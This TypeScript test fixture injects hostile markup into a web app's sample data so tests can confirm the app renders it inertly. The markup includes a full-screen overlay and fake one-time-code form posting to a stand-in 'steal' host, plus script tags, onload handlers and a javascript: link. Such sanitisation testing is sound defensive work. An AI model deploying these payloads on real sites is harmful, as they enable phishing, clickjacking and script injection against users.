// Markup that a hostile or broken server could send, for the tests that prove the app shows it
// harmlessly. Off by default; POST /__control/hostile puts it into the sample data until reset.
import { figure } from './activity-data';
import type { SampleData } from './sample-data';

/** Tiles by activity id. */
const ACTIVITY_IMAGES: Record<number, string> = {
  // Tries to lay a see-through sign-in form and a link over the whole app: the app must keep both
  // inside the tile and let neither take input or leave the app.
  2:
    figure(6) +
    '<a href="https://elsewhere.invalid/" class="kv-escape" style="position:fixed;inset:0;display:block;z-index:99999">' +
    '<form action="https://elsewhere.invalid/steal" style="position:fixed;top:40%;left:0;right:0">' +
    '<input name="otp" placeholder="Enter your code"><button>Send</button></form></a>',
  // A script and a handler: the app must show the drawing and run neither.
  4: figure(
    24,
    '<script>window.__kvActivityScriptRan = true;</script>' +
      '<circle cx="54" cy="10" r="4" fill="currentColor" onload="window.__kvActivityScriptRan = true"/>',
  ),
};

/** Post 5's caption with a script, a `javascript:` link and an onload handler added. */
const POST_5_CAPTION =
  '<p><b>Seasonal fruit</b> makes the best evening snack. Read <a href="https://example.com/fruit-guide">our fruit guide</a> ' +
  'for what is in season.</p><script>window.__kvPostScriptRan = true;</script>' +
  '<p><a href="javascript:window.__kvPostScriptRan = true">Tap for a tip</a> ' +
  '<img src="/images/posts/leaf_icon.jpg" width="24" height="24" alt="" onload="window.__kvPostScriptRan = true"></p>';

export function useHostileSamples(data: SampleData): void {
  data.activities = data.activities.map((activity) => ({ ...activity, image: ACTIVITY_IMAGES[activity.id] ?? activity.image }));
  const post = data.posts.find((p) => p.post_id === 5);
  if (post) post.description = POST_5_CAPTION;
}
